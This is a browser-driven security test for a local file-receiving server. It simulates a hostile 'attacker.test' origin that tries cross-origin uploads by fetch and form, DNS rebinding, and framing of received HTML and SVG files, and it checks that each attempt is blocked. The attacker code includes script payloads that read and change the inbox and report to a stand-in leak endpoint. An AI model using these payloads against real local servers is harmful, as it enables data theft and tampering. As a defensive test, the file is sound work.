// Web pages the user opens, against the receive server as it starts out of the box (no
// password), in Debian's Chromium driven by playwright-core. A page of another origin
// on loopback ("attacker.test", which Chromium resolves to 127.0.0.1) tries to upload
// a page into the inbox by fetch and by form, loads the server under its own name (a
// DNS rebinding), and frames received HTML and SVG whose scripts would report to it.
// Nothing may land and nothing may run; the inbox page itself still uploads and lists.
import { chromium } from 'playwright-core';
import { endBrowserGroups } from './browser_groups.mjs';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { request as httpRequest } from 'node:http';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

const fixture = process.env.MV_FIXTURE_RECEIVE_SERVER_OPEN;
assert.ok(fixture, 'run by ctest: MV_FIXTURE_RECEIVE_SERVER_OPEN is set');
const value = (key) => readFileSync(join(fixture, key), 'utf8').trim();
assert.equal(value('password'), '', 'the fixture asks no password, as the program out of the box');
const port = Number(value('port'));
const base = `http://127.0.0.1:${port}`;

const profile = mkdtempSync(join(tmpdir(), 'mv-web-foreign-'));
let context;
let attacker;

// A request to the server as the program's own peers send it: no Origin, no Referer.
function peer(method, path, body) {
  return new Promise((done, failed) => {
    const req = httpRequest({ host: '127.0.0.1', port, method, path, timeout: 30000 }, (res) => {
      const chunks = [];
      res.on('data', (c) => chunks.push(c));
      res.on('end', () => done({ status: res.statusCode, headers: res.headers, body: Buffer.concat(chunks).toString() }));
    });
    req.on('timeout', () => req.destroy(new Error(`${method} ${path}: no answer in 30 s`)));
    req.on('error', failed);
    req.end(body);
  });
}

async function landed(name) {
  const answer = await peer('GET', `/api/exists?path=${encodeURIComponent(name)}`);
  assert.ok(answer.status === 200 || answer.status === 404, `exists answered ${answer.status}`);
  return answer.status === 200;
}

// The attacker's own server: its pages, and what the scripts it planted report.
const reports = [];
const reportWaiters = [];
function reported(what) {
  return new Promise((done) => {
    if (reports.includes(what)) done();
    else reportWaiters.push({ what, done });
  });
}

function evilScript(leak, what) {
  // If this runs as the server's own page it reads the inbox, changes it, and tells.
  return `fetch('/api/count').then((a) => a.text()).then((t) => fetch('${leak}?read=${what}', { mode: 'no-cors' }));
fetch('/api/upload?path=stolen-${what}.txt', { method: 'POST', body: 'x' });
fetch('${leak}?ran=${what}', { mode: 'no-cors' });
try { alert('${what}'); } catch (e) {}`;
}
const evilHtml = (leak, what) => `<!DOCTYPE html><html><body><p>hello</p><script>${evilScript(leak, what)}</script></body></html>`;
const evilSvg = (leak, what) => `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><rect width="10" height="10"/><script>${evilScript(leak, what)}</script></svg>`;

function attackPage() {
  return `<!DOCTYPE html><html><body>
<iframe name="sink" id="sink"></iframe>
<form id="form" method="POST" enctype="text/plain" target="sink" action="${base}/api/upload?path=form.html">
<input name="&lt;script&gt;alert(1)&lt;/script&gt;" value="">
</form>
<script>
window.byFetch = () => fetch('${base}/api/upload?path=fetch.html', { method: 'POST', mode: 'no-cors', body: '<script>alert(1)<\\/script>' })
  .then(() => 'answered', (e) => 'failed: ' + e);
window.byForm = () => new Promise((done) => {
  document.getElementById('sink').onload = () => done('answered');
  document.getElementById('form').submit();
});
window.frame = (src) => new Promise((done) => {
  const f = document.createElement('iframe');
  f.onload = () => done('loaded');
  f.src = src;
  document.body.appendChild(f);
});
</script></body></html>`;
}

async function startAttacker() {
  attacker = createServer((req, res) => {
    const url = new URL(req.url, 'http://attacker.test');
    const leak = `http://attacker.test:${attacker.address().port}/leak`;
    if (url.pathname === '/leak') {
      const what = url.search.slice(1);
      reports.push(what);
      for (const w of reportWaiters.filter((w) => w.what === what)) w.done();
      res.writeHead(204).end();
    } else if (url.pathname === '/attack') {
      res.writeHead(200, { 'content-type': 'text/html' }).end(attackPage());
    } else if (url.pathname === '/control.html') {
      // The same script from the attacker's own origin: it runs, so the reports work.
      res.writeHead(200, { 'content-type': 'text/html' }).end(evilHtml(leak, 'control'));
    } else {
      res.writeHead(404).end();
    }
  });
  await new Promise((done) => attacker.listen(0, '127.0.0.1', done));
  return attacker.address().port;
}

async function cleanUp() {
  if (context) {
    let timer;
    const late = new Promise((done) => { timer = setTimeout(done, 10000); });
    await Promise.race([context.close().catch(() => {}), late]);
    clearTimeout(timer);
  }
  endBrowserGroups(profile);
  if (attacker) attacker.close();
  rmSync(profile, { recursive: true, force: true });
}

async function main() {
  const attackerPort = await startAttacker();
  const attackerOrigin = `http://attacker.test:${attackerPort}`;
  const leak = `${attackerOrigin}/leak`;

  // Received pages, sent as a peer sends them.
  // The names the server gave them: a run again on the same fixture finds the first
  // run's files in the inbox.
  const received = {};
  for (const [name, body] of [['evil.html', evilHtml(leak, 'html')], ['evil.svg', evilSvg(leak, 'svg')]]) {
    const answer = await peer('POST', `/api/upload?path=${name}`, body);
    assert.equal(answer.status, 201);
    received[name] = JSON.parse(answer.body).path;
  }

  context = await chromium.launchPersistentContext(profile, {
    executablePath: '/usr/bin/chromium',
    args: ['--headless', '--no-sandbox', '--disable-gpu', '--no-first-run', '--disable-background-networking',
      '--disable-component-update', '--disable-sync', '--host-resolver-rules=MAP attacker.test 127.0.0.1'],
    acceptDownloads: true,
  });
  const watch = (p) => {
    p.setDefaultTimeout(20000);
    p.on('dialog', (d) => { dialogs.push(d.message()); d.dismiss().catch(() => {}); });
    return p;
  };
  const dialogs = [];
  const page = watch(context.pages()[0] ?? (await context.newPage()));
  // The attacker's page stays open in a tab of its own to the end, so whatever a
  // script of its frames started has every chance to report.
  const tab = watch(await context.newPage());

  // The attacker's page uploads by fetch (a simple request: no preflight) and by form.
  const attack = await tab.goto(`${attackerOrigin}/attack`);
  assert.equal(attack.status(), 200);
  const fetchAnswer = tab.waitForResponse((r) => r.url().includes('/api/upload?path=fetch.html'));
  assert.equal(await tab.evaluate(() => window.byFetch()), 'answered');
  assert.equal((await fetchAnswer).status(), 403, 'a foreign Origin');
  const formAnswer = tab.waitForResponse((r) => r.url().includes('/api/upload?path=form.html'));
  assert.equal(await tab.evaluate(() => window.byForm()), 'answered');
  assert.equal((await formAnswer).status(), 403, 'a foreign form');
  assert.equal(await landed('fetch.html'), false, 'the fetch upload landed');
  assert.equal(await landed('form.html'), false, 'the form upload landed');

  // It frames the received page and picture: the browser saves each (a download, and
  // the frame never loads) rather than show it as a page of the server.
  for (const name of ['evil.html', 'evil.svg']) {
    const href = `${base}/files/${encodeURIComponent(received[name])}`;
    const answered = tab.waitForResponse((r) => r.url() === href);
    const saving = tab.waitForEvent('download');
    const shown = tab.evaluate((src) => window.frame(src), href);
    const outcome = await Promise.race([saving.then(() => 'saved'), shown.then(() => 'shown')]);
    assert.equal(outcome, 'saved', `the framed ${name}`);
    await (await saving).cancel();
    const answer = await answered;
    assert.equal(answer.status(), 200);
    assert.match(answer.headers()['content-disposition'], /^attachment;/);
    assert.equal(answer.headers()['x-content-type-options'], 'nosniff');
    assert.equal(answer.headers()['content-security-policy'], 'sandbox');
  }
  // Its own copy of the script does run and report.
  assert.equal(await tab.evaluate((src) => window.frame(src), `${attackerOrigin}/control.html`), 'loaded');
  await reported('ran=control');
  await reported('read=control');

  // Opened at the top: saved, not shown.
  for (const name of ['evil.html', 'evil.svg']) {
    const saving = page.waitForEvent('download');
    await page.goto(`${base}/files/${encodeURIComponent(received[name])}`).catch((e) => {
      if (!/Download is starting|ERR_ABORTED/.test(String(e))) throw e;
    });
    const download = await saving;
    assert.equal(download.suggestedFilename(), received[name]);
    await download.cancel();
  }

  // The attacker's name pointed at this computer: the server answers it nothing.
  const rebound = await page.goto(`http://attacker.test:${port}/`);
  assert.equal(rebound.status(), 421);
  const fromRebound = await page.evaluate(async () => {
    const count = await fetch('/api/count');
    const upload = await fetch('/api/upload?path=rebound.html', { method: 'POST', body: '<p>x</p>' });
    const file = await fetch('/files/evil.html');
    return [count.status, upload.status, file.status];
  });
  assert.deepEqual(fromRebound, [421, 421, 421]);
  assert.equal(await landed('rebound.html'), false, 'the rebound upload landed');

  // The inbox page itself uploads and lists, and shows the picture as a picture.
  const own = await page.goto(`${base}/`);
  assert.equal(own.status(), 200);
  const ownUpload = await page.evaluate(async () => {
    const answer = await fetch('/api/upload?path=own.txt', { method: 'POST', body: 'from the page' });
    return [answer.status, (await answer.json()).path];
  });
  assert.equal(ownUpload[0], 201);
  await page.reload();
  const names = await page.locator('.card .name').allTextContents();
  assert.deepEqual(names.slice(0, 3), [ownUpload[1], received['evil.svg'], received['evil.html']], 'newest first');
  const svgWidth = await page.locator('.card').nth(1).locator('img').evaluate(
    (image) => image.decode().then(() => image.naturalWidth));
  assert.equal(svgWidth, 10, 'the received picture shows as a picture');
  // One more round trip from the attacker's tab, long after the frames' scripts
  // would have reported.
  await tab.evaluate((src) => fetch(src, { mode: 'no-cors' }), `${leak}?last`);
  await reported('last');

  for (const stolen of ['stolen-html.txt', 'stolen-svg.txt', 'stolen-control.txt'])
    assert.equal(await landed(stolen), false, `${stolen} landed`);
  assert.deepEqual(reports.filter((r) => !/control|^last$/.test(r)), [], 'a received file\'s script ran');
  assert.deepEqual(dialogs.filter((d) => d !== 'control'), [], 'a received file\'s script ran');
}

const watchdog = setTimeout(async () => {
  console.error('foreign page test: no end after 100 s');
  await cleanUp();
  process.exit(1);
}, 100000);
watchdog.unref();

try {
  await main();
  await cleanUp();
  console.log('foreign page test: 1 passed, 0 failed');
} catch (error) {
  console.error(error);
  await cleanUp();
  console.log('foreign page test: 0 passed, 1 failed');
  process.exitCode = 1;
}
